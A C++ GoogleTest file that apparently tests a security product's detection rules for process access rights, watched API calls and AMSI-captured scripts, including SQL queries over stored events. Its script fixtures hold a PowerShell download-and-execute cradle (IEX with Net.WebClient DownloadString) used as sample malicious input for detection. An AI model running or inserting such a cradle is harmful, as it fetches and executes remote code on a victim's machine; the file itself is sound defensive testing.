// The components of process access, scripts and watched API calls, read from real events, through
// compiled conditions, and for scripts as SQL over stored events on MariaDB.
#include <gtest/gtest.h>

#include <optional>
#include <set>
#include <string>

#include "ActivityProviderTesting.h"
#include "StoredActivitySql.h"
#include "common/identifiers/UniqueModuleIdentifier.h"
#include "events/model/AmsiTriggerEvent.h"
#include "events/model/FileRenameEvent.h"
#include "events/model/OpenProcessEvent.h"
#include "events/model/SystemApiCallEvent.h"
#include "rules/providers/AmsiProvider.h"
#include "rules/providers/OpenProcessProvider.h"
#include "rules/providers/SystemApiCallProvider.h"
#include "rules/sql/IRulesPropertiesProvidersSQLTranslator.h"
#include "rules/sql/ISqlTranslationContext.h"

namespace processaccessscriptapitest
{

using activitytest::EventContext;
using activitytest::read;
using rules::ConditionValue;

TEST(ProcessAccessScriptApiProvidersTest, OpenProcessBindsOnRequestedAccess)
{
    events::OpenProcessEvent opened(nullptr, utils::TimePoint{});
    rules::OpenProcessProvider provider;
    EventContext context(&opened);
    EXPECT_FALSE(provider.bind(context)) << "no access bit asked";
    opened.accessRights = 0x80000030u;
    EXPECT_TRUE(provider.bind(context));
    EXPECT_EQ(read<rules::PT_Integer>(provider, 0), 0x80000030LL) << "widened without sign";

    const struct
    {
        const char16_t* text;
        std::optional<std::int64_t> value;
    } names[] = {{u"process_vm_write", 0x20},          {u"PROCESS_ALL_ACCESS", 0x1FFFFF}, {u"Synchronize", 0x100000},
                 {u"PROCESS_VM_WRITE ", std::nullopt}, {u"PROCESS_VM", std::nullopt},     {u"16", 16}};
    for (const auto& entry : names)
        EXPECT_EQ(activitytest::convert<rules::PT_Integer>(provider, 0, entry.text), entry.value);

    activitytest::RuleSite site;
    const rules::ConditionId writes =
        site.condition("<operation type='OpenProcess'><condition component='OpenProcess' property='AccessRight' "
                       "condition='contains' value='PROCESS_VM_WRITE'/></operation>");
    const rules::ConditionId reads =
        site.condition("<operation type='OpenProcess'><condition component='OpenProcess' property='AccessRight' "
                       "condition='contains' value='process_vm_read'/></operation>");
    EXPECT_EQ(site.evaluate(writes, context), ConditionValue::True);
    opened.accessRights = 0x10;
    EXPECT_EQ(site.evaluate(writes, context), ConditionValue::False);
    EXPECT_EQ(site.evaluate(reads, context), ConditionValue::True);
    events::FileRenameEvent rename(nullptr, utils::TimePoint{});
    EventContext other(&rename);
    EXPECT_EQ(site.evaluate(reads, other), ConditionValue::Unknown);
    rules::ConditionId refused = 0;
    EXPECT_EQ(site.compile("<operation type='OpenProcess'><condition component='OpenProcess' property='AccessRight' "
                           "condition='is' value='PROCESS_VM_WRITE '/></operation>",
                           refused),
              "\"PROCESS_VM_WRITE \" is not a valid value for the property AccessRight");
}

TEST(ProcessAccessScriptApiProvidersTest, ApiCallBindsToEveryEvent)
{
    events::SystemApiCallEvent call(nullptr, utils::TimePoint{});
    call.type = 3;
    events::FileRenameEvent rename(nullptr, utils::TimePoint{});
    rules::SystemApiCallProvider provider;

    const struct
    {
        const events::BaseEvent* event;
        bool processLevel;
        std::int64_t apiName;
    } cases[] = {{&call, false, 3}, {&rename, false, 16}, {&call, true, 16}, {nullptr, false, 16}};
    for (const auto& c : cases)
    {
        EventContext context(c.event, c.processLevel);
        EXPECT_TRUE(provider.bind(context));
        EXPECT_EQ(read<rules::PT_Integer>(provider, 0), c.apiName);
        provider.reset();
    }

    const struct
    {
        const char16_t* text;
        std::optional<std::int64_t> value;
    } names[] = {{u"SetWindowsHookEx", 1},          {u"SetWindowsHookExt", 1},          {u"RegisterRawInputDevice", 2},
                 {u"SocketFilterAttached", 0x5556}, {u"setwineventhook", std::nullopt}, {u"3", 3}};
    for (const auto& entry : names)
        EXPECT_EQ(activitytest::convert<rules::PT_Integer>(provider, 0, entry.text), entry.value);

    activitytest::RuleSite site;
    const rules::ConditionId keyState = site.condition(
        "<operation type='SystemApiCall'><condition component='ApiCall' property='ApiName' condition='is' "
        "value='GetAsyncKeyState'/></operation>");
    EventContext context(&call);
    EXPECT_EQ(site.evaluate(keyState, context), ConditionValue::True);
    EventContext other(&rename);
    EXPECT_EQ(site.evaluate(keyState, other), ConditionValue::False);
}

events::AmsiTriggerEvent scriptEvent(std::u16string_view content, utils::UniqueModuleIdentifier hashes = {})
{
    return events::AmsiTriggerEvent(nullptr, utils::TimePoint{}, u"PowerShell_C:\\Windows\\PowerShell.exe",
                                    u"Invoke-Stager.PS1", content, std::move(hashes));
}

TEST(ProcessAccessScriptApiProvidersTest, ScriptValuesFromTheEvent)
{
    const auto hashes = utils::UniqueModuleIdentifier::fromHexString(std::string(40, 'a'));
    const auto script = scriptEvent(u"IEX (New-Object Net.WebClient).DownloadString('http://X')", hashes);
    rules::AmsiProvider provider;
    using P = rules::AmsiProvider;
    EventContext processLevel(&script, true);
    EXPECT_FALSE(provider.bind(processLevel));
    EventContext context(&script);
    ASSERT_TRUE(provider.bind(context));
    EXPECT_EQ(read<rules::PT_String>(provider, P::Script),
              u"iex (new-object net.webclient).downloadstring('http://x')");
    EXPECT_EQ(read<rules::PT_UnsignedInteger>(provider, P::ScriptLength), script.scriptContent.text().size());
    EXPECT_EQ(read<rules::PT_String>(provider, P::ScriptApplication), u"powershell_c:\\windows\\powershell.exe");
    EXPECT_EQ(read<rules::PT_String>(provider, P::ScriptName), u"invoke-stager.ps1");
    EXPECT_EQ(read<rules::PT_Hash>(provider, P::ScriptSha1), std::string(20, '\xaa'));
    EXPECT_FALSE(read<rules::PT_Hash>(provider, P::ScriptSha256));

    // After reset the next event's script is read, not the cached text of the last one.
    provider.reset();
    const auto empty = scriptEvent(u"");
    EventContext emptyContext(&empty);
    ASSERT_TRUE(provider.bind(emptyContext));
    EXPECT_EQ(read<rules::PT_String>(provider, P::Script), u"");
    EXPECT_EQ(read<rules::PT_UnsignedInteger>(provider, P::ScriptLength), 0u);
    EXPECT_FALSE(read<rules::PT_Hash>(provider, P::ScriptSha1));

    activitytest::RuleSite site;
    rules::ConditionId id = 0;
    EXPECT_EQ(site.compile("<process><condition component='Scripts' property='Script' condition='contains' "
                           "value='x'/></process>",
                           id),
              "Condition with the component \"Scripts\" has to be inside <operation>");
    const rules::ConditionId download = site.condition(
        "<operation type='Scripts'><condition component='Scripts' property='Script' condition='contains' "
        "value='DownloadString'/></operation>");
    EXPECT_EQ(site.evaluate(download, context), ConditionValue::True);
    EXPECT_EQ(site.evaluate(download, emptyContext), ConditionValue::False);
    EXPECT_EQ(site.evaluate(download, processLevel), ConditionValue::Unknown);
}

class ScriptsOnStoredEventsTest : public activitytest::StoredActivitySql
{
protected:
    static void SetUpTestSuite()
    {
        createDatabase("provscripts");
        addEvents(16, {1, 2, 3});
        execute("INSERT INTO amsi_scripts_applications VALUES (1, 'PowerShell'), (2, 'cscript')");
        execute("INSERT INTO amsi_scripts_names VALUES (1, 'Invoke-Stager.ps1'), (2, 'run.vbs')");
        execute("INSERT INTO events_amsi (eventId, scriptApplicationId, scriptNameId, scriptSha1, scriptSha256, "
                "scriptText) VALUES "
                "(1, 1, 1, 0x" +
                std::string(40, 'a') +
                ", NULL, 'IEX (New-Object Net.WebClient).DownloadString(1)'), "
                "(2, 2, 2, NULL, NULL, 'WScript.Echo 1'), "
                "(3, 1, NULL, NULL, NULL, '')");
        // A long script's later fragment: a row of its own, without the hashes and names.
        execute("INSERT INTO events_amsi (eventId, scriptApplicationId) VALUES (1, 1)");
    }

    std::set<long long> scripts(const std::string& property, const std::string& op, const std::string& value)
    {
        context.setConditionScope(rules::SqlConditionScope_Operation);
        const rules::ConditionId id =
            site.condition("<operation type='Scripts'><condition component='Scripts' property='" + property +
                           "' condition='" + op + "' value='" + value + "'/></operation>");
        return select(site.site.table, id, rules::EOperationType::Scripts);
    }

    activitytest::RuleSite site;
};

TEST_F(ScriptsOnStoredEventsTest, ConditionsSelectTheStoredScripts)
{
    using Ids = std::set<long long>;
    EXPECT_EQ(scripts("Script", "contains", "downloadstring"), (Ids{1})) << lastStatement;
    EXPECT_EQ(scripts("Script", "isempty", ""), (Ids{3})) << lastStatement;
    EXPECT_EQ(scripts("ScriptLength", "greater", "13"), (Ids{1, 2})) << lastStatement;
    EXPECT_EQ(scripts("ScriptSha1", "is", std::string(40, 'A')), (Ids{1})) << lastStatement;
    EXPECT_EQ(scripts("ScriptApplication", "is", "powershell"), (Ids{1, 3})) << lastStatement;
    EXPECT_EQ(lastRowCount, 2u) << "each event once, whatever the number of its fragments: " << lastStatement;
    EXPECT_EQ(scripts("ScriptName", "ends", ".VBS"), (Ids{2})) << lastStatement;
}

TEST_F(ScriptsOnStoredEventsTest, JoinsAndRefusals)
{
    context.setConditionScope(rules::SqlConditionScope_Operation);
    rules::AmsiProvider provider;
    auto translator = provider.createSqlTranslator(&context);
    EXPECT_EQ(
        translator->getPropertyTableJoinStatement(rules::AmsiProvider::ScriptName, rules::EOperationType::Scripts),
        (std::vector<std::string>{
            "LEFT JOIN events_amsi AS event_events_amsi ON (event_events_amsi.eventId = events.eventId) AND "
            "(event_events_amsi.id = (SELECT MIN(first_fragment.id) FROM events_amsi first_fragment WHERE "
            "first_fragment.eventId = events.eventId))",
            "LEFT JOIN amsi_scripts_names AS event_script_name ON (event_script_name.id = "
            "event_events_amsi.scriptNameId)"}));
    EXPECT_TRUE(
        translator->getPropertyTableJoinStatement(rules::AmsiProvider::Script, rules::EOperationType::Scripts).empty());
    EXPECT_EQ(sqltest::refusal([&] { translator->getPropertyTableJoinStatement(6, rules::EOperationType::Scripts); }),
              "AmsiProviderSQLTranslator::getPropertyTableJoinStatement unsupported property");
    EXPECT_EQ(sqltest::refusal([&] {
                  translator->getPropertyConditionStatement(
                      6, [](const rules::SQLPropertyAccessStatement&) { return std::string(); },
                      rules::EOperationType::Scripts);
              }),
              "AmsiProviderSQLTranslator::getPropertyConditionStatement unsupported property");
    context.setConditionScope(rules::SqlConditionScope_EventProcess);
    EXPECT_EQ(sqltest::refusal([&] { (void)provider.createSqlTranslator(&context); }),
              "AmsiProviderSQLTranslator can not provide statements for processes!");
    EXPECT_EQ(sqltest::refusal([&] { (void)provider.createSqlTranslator(nullptr); }),
              "AmsiProviderSQLTranslator needs a translation context");
}

}  // namespace processaccessscriptapitest
